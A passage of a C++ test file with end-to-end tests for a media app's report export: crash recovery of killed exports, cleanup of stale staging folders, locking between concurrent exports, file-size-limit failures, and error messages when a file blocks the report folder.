        if (at == closed - 1)
            recover.insert(recover.end(), {"1", "kill"});
        int recoveries = 0;
        for (;; ++recoveries) {
            const ChildRun recovery = runChild(recover, dir / "run.txt");
            if (!recovery.killed()) {
                ASSERT_TRUE(recovery.exitedWith(0)) << recovery.failure;
                break;
            }
        }
        if (at == closed - 1) {
            EXPECT_GT(recoveries, 10);
        }
        EXPECT_EQ(kbtest::folderSnapshot(folder), at >= closed ? withSetInPlace(before, set) : before)
            << recoveries << " recoveries killed";
        EXPECT_TRUE(kbtest::folderNames(ReportFolderRecovery::notesFolder()).empty());
    }
}

// The next export into a folder removes what exports that were killed while they wrote left there (a
// report's whole staged set, a contact sheet's start), and nothing else: not the staging of an export
// still running in this program, nor one of another program that is still there (an earlier version,
// which takes no lock), not an earlier version's leftovers it cannot tell are gone, not another
// machine's.
TEST_F(ExportEndToEndTest, TheNextExportRemovesOnlyTheStagingOfDeadExports) {
    kbtest::TempDir dir;
    const fs::path stills = shootStills(dir / "stills");
    const fs::path folder = earlierSet(dir / "out", stills, dir.path());
    const std::string out = (dir / "out").string();
    // Killed while they write: a report once its set is whole, a contact sheet once its journal is made.
    const auto kill = [&](const char* kind, const char* step) {
        return runChild({kind, out, stills.string(), "later", step, "kill"}, dir / "run.txt");
    };
    const ChildRun deadSheet = kill("sheet", "journal");
    ASSERT_TRUE(deadSheet.killed());
    ASSERT_FALSE(stagingOf(folder, deadSheet.pid).empty());
    // The next export, even one killed in turn, takes the dead one's staging.
    const ChildRun deadReport = kill("report", "recorded");
    ASSERT_TRUE(deadReport.killed());
    EXPECT_TRUE(stagingOf(folder, deadSheet.pid).empty());
    const fs::path deadReportStaging = stagingOf(folder, deadReport.pid);
    ASSERT_TRUE(fs::exists(deadReportStaging / "set" / "Shoot.pdf"));
    const std::string name = deadReportStaging.filename();
    const std::string live = ".export.part-" + OwnerProcess::machine() + "-" + std::to_string(::getppid()) +
                             "-" + Uuid::random().toString();
    const std::vector<fs::path> others{
        kbtest::writeFile(folder / (".export.part-" + Uuid::random().toString()) / "Shoot.pdf", "x")
            .parent_path(),
        kbtest::writeFile(folder / (".Shoot Contact Sheet.pdf.part-" + Uuid::random().toString()), ""),
        kbtest::writeFile(folder /
                              (".export.part-another-host-" + std::to_string(deadReport.pid) + "-" +
                               Uuid::random().toString()) /
                              "journal",
                          "")
            .parent_path(),
        kbtest::writeFile(folder / name.substr(1), "a look-alike, not hidden"),
        kbtest::writeFile(folder / live / "journal.new", "").parent_path()};
    const auto present = [&] {
        std::vector<std::string> names;
        for (const std::string& entry : kbtest::folderNames(folder))
            if (entry.find(".part-") != std::string::npos)
                names.push_back(entry);
        return names;
    };
    const auto expected = [&](std::vector<fs::path> stagings) {
        stagings.insert(stagings.end(), others.begin(), others.end());
        std::vector<std::string> names;
        for (const fs::path& staging : stagings)
            names.push_back(staging.filename());
        std::sort(names.begin(), names.end());
        return names;
    };

    {
        const StagedReportSet own(folder); // this program's export, still running
        const fs::path ownStaging = own.staging().parent_path();
        ProductionInfo production;
        production.reportName = "Shoot";
        ExportService().exportReport(kbtest::makeReport({kbtest::videoClip("A001C001.mov")}, production),
                                     {ExportFormat::csv}, dir / "out");
        EXPECT_EQ(present(), expected({ownStaging}));

        // Another program takes neither this program's running export's nor the other program's.
        EXPECT_TRUE(runChild({"report", out, stills.string(), "later"}, dir / "run.txt").exitedWith(0));
        EXPECT_EQ(present(), expected({ownStaging}));
    }
    EXPECT_EQ(present(), expected({}));
    EXPECT_TRUE(kbtest::folderNames(ReportFolderRecovery::notesFolder()).empty());
    EXPECT_FALSE(fs::exists(folder / FolderLock::kFileName));
}

// Two exports into one folder at once, the first halted after each of its steps in turn: the second
// waits for it, then puts its own set in place; neither leaves the other's half, both end well, and the
// folder holds the one that ran last, whole. One that waits less fails saying who holds the folder, and
// leaves it to the first.
TEST_F(ExportEndToEndTest, TwoExportsIntoOneFolderOneAfterTheOther) {
    kbtest::TempDir dir;
    const fs::path stills = shootStills(dir / "stills");
    const fs::path earlier = earlierSet(dir / "earlier", stills, dir.path());
    const Snapshot before = kbtest::folderSnapshot(earlier);
    const fs::path out = dir / "out", folder = out / "Shoot", setA = dir / "setA", setB = dir / "setB";
    const auto startFromEarlier = [&] {
        fs::remove_all(out);
        fs::remove_all(setA);
        fs::remove_all(setB);
        fs::create_directories(out);
        fs::copy(earlier, folder, fs::copy_options::recursive);
    };
    const auto exportA = [&](const std::string& at) {
        return runChild({"report", out.string(), stills.string(), "later", at, "halt", setA.string()},
                        dir / "a.txt");
    };

    startFromEarlier();
    ChildRun whole = exportA("0");
    ASSERT_TRUE(whole.exitedWith(0)) << whole.failure;
    const long locked = kbtest::stepNumber(whole.steps, "locked");
    ASSERT_GT(locked, 0);
    for (long at = 1; at <= long(whole.steps.size()); ++at) {
        SCOPED_TRACE("the first halted after " + std::to_string(at) + " " + whole.steps[at - 1]);
        startFromEarlier();
        ChildRun a = exportA(std::to_string(at));
        ASSERT_TRUE(a.halted()) << a.status;
        ChildRun b = startChild(
            {"report", out.string(), stills.string(), "earlier", "0", "kill", setB.string()}, dir / "b.txt");
        const bool waited = b.reaches("waiting");
        EXPECT_EQ(waited, at >= locked);
        a.resume();
        b.wait();
        EXPECT_TRUE(a.exitedWith(0)) << a.failure;
        EXPECT_TRUE(b.exitedWith(0)) << b.failure;
        EXPECT_EQ(kbtest::folderSnapshot(folder), waited
                                                      ? withSetInPlace(withSetInPlace(before, setA), setB)
                                                      : withSetInPlace(withSetInPlace(before, setB), setA));
        EXPECT_TRUE(kbtest::folderNames(ReportFolderRecovery::notesFolder()).empty());
    }

    kbtest::EnvironmentVariable timing("KB_EXPORT_LOCK_TIMING", "300,10000,100");
    startFromEarlier();
    ChildRun a = exportA("placed");
    ASSERT_TRUE(a.halted());
    const ChildRun b = runChild({"report", out.string(), stills.string(), "earlier"}, dir / "b.txt");
    EXPECT_TRUE(b.exitedWith(3));
    EXPECT_EQ(b.failure, "Another export is writing into " + folder.string() +
                             " (Kestrelbay on this computer, process " + std::to_string(a.pid) +
                             "): try again once it has finished.");
    do
        a.resume(); // it halts at each of its steps of that name
    while (a.halted());
    EXPECT_TRUE(a.exitedWith(0)) << a.failure;
    EXPECT_EQ(kbtest::folderSnapshot(folder), withSetInPlace(before, setA));
}

// Under a file-size limit, with SIGXFSZ at its default when the program starts: the write past the
// limit fails with "File too large" like a full disk, the export names the file and the reason, and the
// earlier set stays byte for byte.
TEST_F(ExportEndToEndTest, AFileSizeLimitFailsTheExportLikeAFullDisk) {
    kbtest::TempDir dir;
    const fs::path stills = shootStills(dir / "stills");
    const fs::path folder = earlierSet(dir / "out", stills, dir.path());
    const Snapshot before = kbtest::folderSnapshot(folder);
    // Every still and the logo fit under the limit; the HTML page, written next, does not.
    const rlim_t limit = 4096;
    for (const auto& [name, bytes] : before) {
        if (name.ends_with(".jpg") || name.ends_with(".png")) {
            ASSERT_LT(bytes.size(), limit) << name;
        }
    }
    ASSERT_GT(before.at("Shoot.html").size(), limit);

    const ChildRun run =
        runChild({"report", (dir / "out").string(), stills.string(), "later"}, dir / "run.txt", limit);
    EXPECT_TRUE(run.exitedWith(3)) << "status " << run.status;
    EXPECT_EQ(run.failure, "Could not write " + (folder / "Shoot.html").string() + ": File too large");
    EXPECT_EQ(kbtest::folderSnapshot(folder), before);
    EXPECT_TRUE(kbtest::folderNames(ReportFolderRecovery::notesFolder()).empty());
}

#ifdef KESTRELBAY_APP
// The program itself: started with SIGXFSZ at its default, it ignores the signal; and a report folder
// that an export killed part way left mixed is put back as it was, from the note the export left,
// without another export into it.
TEST_F(ExportEndToEndTest, TheProgramIgnoresTheFileSizeSignalAndRecoversNotedFolders) {
    kbtest::TempDir dir;
    kbtest::FolderVariable config("XDG_CONFIG_HOME", dir / "config"), cache("XDG_CACHE_HOME", dir / "cache");
    const fs::path stills = shootStills(dir / "stills");
    const fs::path folder = earlierSet(dir / "out", stills, dir.path());
    const Snapshot before = kbtest::folderSnapshot(folder);
    // Killed once the new stills stand beside the earlier report files.
    const ChildRun cut = runChild(
        {"report", (dir / "out").string(), stills.string(), "later", "placed", "kill"}, dir / "run.txt");
    ASSERT_TRUE(cut.killed());
    ASSERT_NE(kbtest::folderSnapshot(folder), before);
    ASSERT_EQ(kbtest::folderNames(ReportFolderRecovery::notesFolder()).size(), 1u);

    const pid_t app = spawn({KESTRELBAY_APP, "-platform", "offscreen"}, dir / "app.txt");
    const auto signalMask = [&](const char* field) {
        std::ifstream status("/proc/" + std::to_string(app) + "/status");
        for (std::string line; std::getline(status, line);)
            if (line.starts_with(field))
                return std::stoull(line.substr(std::strlen(field)), nullptr, 16);
        return 0ull;
    };
    const auto waitFor = [](const std::function<bool()>& done) {
        for (int i = 0; i < 1200 && !done(); ++i)
            std::this_thread::sleep_for(std::chrono::milliseconds(50));
        return done();
    };
    ASSERT_TRUE(waitFor([&] { return (signalMask("SigCgt:") >> (SIGTERM - 1)) & 1; }));
    EXPECT_TRUE((signalMask("SigIgn:") >> (SIGXFSZ - 1)) & 1);
    EXPECT_TRUE(waitFor([&] { return stagingOf(folder, cut.pid).empty(); }));
    ::kill(app, SIGTERM);
    int status = 0;
    ::waitpid(app, &status, 0);
    EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << status;
    EXPECT_EQ(kbtest::folderSnapshot(folder), before);
    EXPECT_TRUE(kbtest::folderNames(ReportFolderRecovery::notesFolder()).empty());
}
#endif
#endif

// A file where the report folder goes, or where the chosen folder is: the export through the session
// store fails with a sentence that names the folder and says why in words, the status says where to
// read it, and the files of the export before are no longer listed.
TEST_F(ExportEndToEndTest, AFileWhereTheReportFolderGoesIsSaidInWords) {
    kbtest::ScanStoreFixture f;
    auto panel = std::make_shared<kbtest::ScriptedFolderPanel>();
    ScanStoreEnvironment environment = f.environment();
    environment.openPanel = panel;
    f.store = std::make_unique<ScanStore>(std::move(environment));
    f.stills.stills = 0;
    f.store->useSourceFolder(f.card({"A001C001.mov", "A001C002.mov"}), *f.settings);
    ASSERT_TRUE(kbtest::waitUntil([&] {
        f.pool.runAll();
        return !f.store->isScanning() && !f.store->isGeneratingPreviews();
    }));
    f.stills.stills = 2; // made before the export
    const auto exportInto = [&](const fs::path& destination) {
        panel->answers = {QString::fromStdString(destination.string())};
        f.store->exportReport({ExportFormat::csv, ExportFormat::json}, *f.settings);
        ASSERT_TRUE(kbtest::waitUntil([&] {
            f.pool.runAll();
            return !f.store->isExporting();
        }));
    };

    struct Case {
        const char* name;
        fs::path chosen, file; // the chosen folder; the file standing in the way
        std::string reason;
    };
    const fs::path chosenFile = f.dir / "chosen-file";
    for (const Case& c : {Case{"at the report folder", f.dir / "blocked", f.dir / "blocked" / "card",
                               "a file of that name is in the way"},
                          Case{"at the chosen folder", chosenFile, chosenFile,
                               chosenFile.string() + " is a file, not a folder"}}) {
        SCOPED_TRACE(c.name);
        exportInto(f.dir / "out");
        ASSERT_EQ(f.store->exportedURLs().size(), 2u) << f.store->progressText().toStdString();
        kbtest::writeFile(c.file, "not a folder");

        exportInto(c.chosen);
        ASSERT_FALSE(f.store->errors().empty());
        EXPECT_EQ(f.store->errors().back().path, c.chosen.string());
        EXPECT_EQ(f.store->errors().back().message,
                  "Could not create the report folder " + (c.chosen / "card").string() + ": " + c.reason);
        EXPECT_EQ(f.store->progressText(), "Export failed");
        EXPECT_EQ(f.store->progressHint(), "See Issues for the reason");
        EXPECT_TRUE(f.store->exportedURLs().empty());
        EXPECT_EQ(kbtest::readFile(c.file), "not a folder");
    }
}
